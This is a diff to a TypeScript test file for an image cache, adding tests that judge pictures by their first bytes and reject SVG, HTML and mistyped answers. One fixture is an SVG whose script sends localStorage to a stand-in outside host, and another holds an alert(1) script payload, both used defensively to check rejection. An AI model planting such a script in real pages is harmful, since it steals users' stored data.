@@ -7,10 +7,18 @@ import {
   _resetImageCache,
   acquireImage,
   DISK_ENTRIES,
+  fetchPicture,
   MEMORY_ENTRIES,
+  rasterType,
 } from './image_cache';
 
-const PNG = 'png-bytes';
+/** The first bytes of each raster format, then a little more. */
+const bytes = (...parts: (number[] | string)[]) =>
+  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...p].map((c) => c.charCodeAt(0)) : p)));
+const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'rest of the picture');
+const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'rest of the picture');
+const SVG =
+  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://elsewhere.example/?" + localStorage)</script></svg>';
 
 /** A Cache Storage of one cache in memory, keeping entries in the order stored. */
 function fakeCaches() {
@@ -166,32 +174,76 @@ describe('bounds', () => {
     expect(fetched).toEqual([]);
   });
 
-  it.each<[string, string | null, boolean]>([
-    ['a JSON answer', 'application/json', false],
-    ['an HTML page', 'text/html; charset=utf-8', false],
-    ['an answer without a type', null, false],
-    ['a type that only starts like a picture', 'image', false],
-    ['a PNG', 'image/png', true],
-    ['a JPEG with parameters, in capitals', 'IMAGE/JPEG; q=1', true],
-  ])('%s is shown and stored: %s', async (_what, type, picture) => {
+  it.each<[string, string | null, Uint8Array<ArrayBuffer> | string, string | null]>([
+    ['a JSON answer', 'application/json', '{"data":[]}', null],
+    ['an HTML page', 'text/html; charset=utf-8', '<!doctype html><p>Hello</p>', null],
+    ['an answer without a type', null, PNG, null],
+    ['a type that only starts like a picture', 'image', PNG, null],
+    ['an SVG, which can carry script', 'image/svg+xml', SVG, null],
+    ['an SVG typed as a PNG', 'image/png', SVG, null],
+    ['an HTML page typed as a PNG', 'image/png', '<!doctype html><script>alert(1)</script>', null],
+    ['a JSON answer typed as a JPEG', 'image/jpeg', '{"data":[]}', null],
+    ['an empty answer typed as a PNG', 'image/png', '', null],
+    ['a PNG', 'image/png', PNG, 'image/png'],
+    ['a JPEG with parameters, in capitals', 'IMAGE/JPEG; q=1', JPEG, 'image/jpeg'],
+    ['a PNG declared as an SVG: the bytes decide, and give the type', 'image/svg+xml', PNG, 'image/png'],
+    ['a JPEG declared as a PNG', 'image/png', JPEG, 'image/jpeg'],
+  ])('%s: shown and stored as %s', async (_what, type, body, shownAs) => {
     const disk = fakeCaches();
     vi.stubGlobal('caches', disk.storage);
-    vi.stubGlobal('fetch', () =>
-      Promise.resolve(new Response('{"data":[]}', { headers: type === null ? {} : { 'Content-Type': type } })),
-    );
+    const answer = () => new Response(body, { headers: type === null ? {} : { 'Content-Type': type } });
+    vi.stubGlobal('fetch', () => Promise.resolve(answer()));
+    const created: Blob[] = [];
+    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob: Blob | MediaSource) => {
+      created.push(blob as Blob);
+      return `blob:test/${created.length}`;
+    });
     const src = acquireImage(address(1)).src;
-    if (picture) await expect(src).resolves.toMatch(/^blob:/);
+    if (shownAs) await expect(src).resolves.toMatch(/^blob:/);
     else await expect(src).rejects.toThrow();
-    expect(disk.entries.has(address(1))).toBe(picture);
-    expect(_imagesInMemory()).toEqual(picture ? [address(1)] : []);
+    expect(created.map((b) => b.type)).toEqual(shownAs ? [shownAs] : []);
+    expect(disk.entries.get(address(1))?.headers.get('Content-Type') ?? null).toBe(shownAs);
+    expect(_imagesInMemory()).toEqual(shownAs ? [address(1)] : []);
+
+    // The banner takes its picture by the same rule.
+    const banner = fetchPicture(address(2), new AbortController().signal);
+    if (shownAs) expect((await banner).type).toBe(shownAs);
+    else await expect(banner).rejects.toThrow();
   });
 
-  it('something other than a picture already on the device is dropped and the picture asked for again', async () => {
+  it.each<[string, Uint8Array, string | null]>([
+    ['PNG', PNG, 'image/png'],
+    ['JPEG', JPEG, 'image/jpeg'],
+    ['GIF 87a', bytes('GIF87a', [1, 0, 1, 0]), 'image/gif'],
+    ['GIF 89a', bytes('GIF89a', [1, 0, 1, 0]), 'image/gif'],
+    ['WebP', bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 '), 'image/webp'],
+    ['AVIF', bytes([0, 0, 0, 0x1c], 'ftypavif', [0, 0, 0, 0], 'avifmif1miaf'), 'image/avif'],
+    ['AVIF sequence', bytes([0, 0, 0, 0x18], 'ftypavis', [0, 0, 0, 0], 'avismsf1'), 'image/avif'],
+    ['AVIF as a compatible brand', bytes([0, 0, 0, 0x1c], 'ftypmif1', [0, 0, 0, 0], 'mif1avifmiaf'), 'image/avif'],
+    ['HEIC', bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0], 'mif1heic'), null],
+    ['a brand past the ftyp box', bytes([0, 0, 0, 0x14], 'ftypmif1', [0, 0, 0, 0], 'mif1avif'), null],
+    ['RIFF that is no WebP (a WAV)', bytes('RIFF', [0x24, 0, 0, 0], 'WAVEfmt '), null],
+    ['a PNG signature cut short', PNG.slice(0, 7), null],
+    ['SVG', bytes(SVG), null],
+    ['SVG after a byte-order mark and white space', bytes([0xef, 0xbb, 0xbf], '  \n<?xml version="1.0"?><svg/>'), null],
+    ['BMP', bytes('BM', [0x46, 0, 0, 0]), null],
+    ['ICO', bytes([0, 0, 1, 0, 1, 0]), null],
+    ['nothing', bytes(), null],
+  ])('the first bytes of %s are taken as %s', (_what, data, type) => {
+    expect(rasterType(data)).toBe(type);
+  });
+
+  it.each<[string, string, string]>([
+    ['a JSON answer', '{"data":[]}', 'application/json'],
+    ['an SVG', SVG, 'image/svg+xml'],
+    ['an HTML page typed as a PNG', '<!doctype html><script>alert(1)</script>', 'image/png'],
+  ])('%s already on the device is dropped and the picture asked for again', async (_what, body, type) => {
     const disk = fakeCaches();
     vi.stubGlobal('caches', disk.storage);
-    disk.entries.set(address(1), new Response('{"data":[]}', { headers: { 'Content-Type': 'application/json' } }));
+    disk.entries.set(address(1), new Response(body, { headers: { 'Content-Type': type } }));
     await expect(acquireImage(address(1)).src).resolves.toMatch(/^blob:/);
     expect(fetched).toEqual([address(1)]);
     expect(disk.entries.get(address(1))?.headers.get('Content-Type')).toBe('image/png');
+    expect(new Uint8Array(await disk.entries.get(address(1))!.clone().arrayBuffer())).toEqual(PNG);
   });
 });
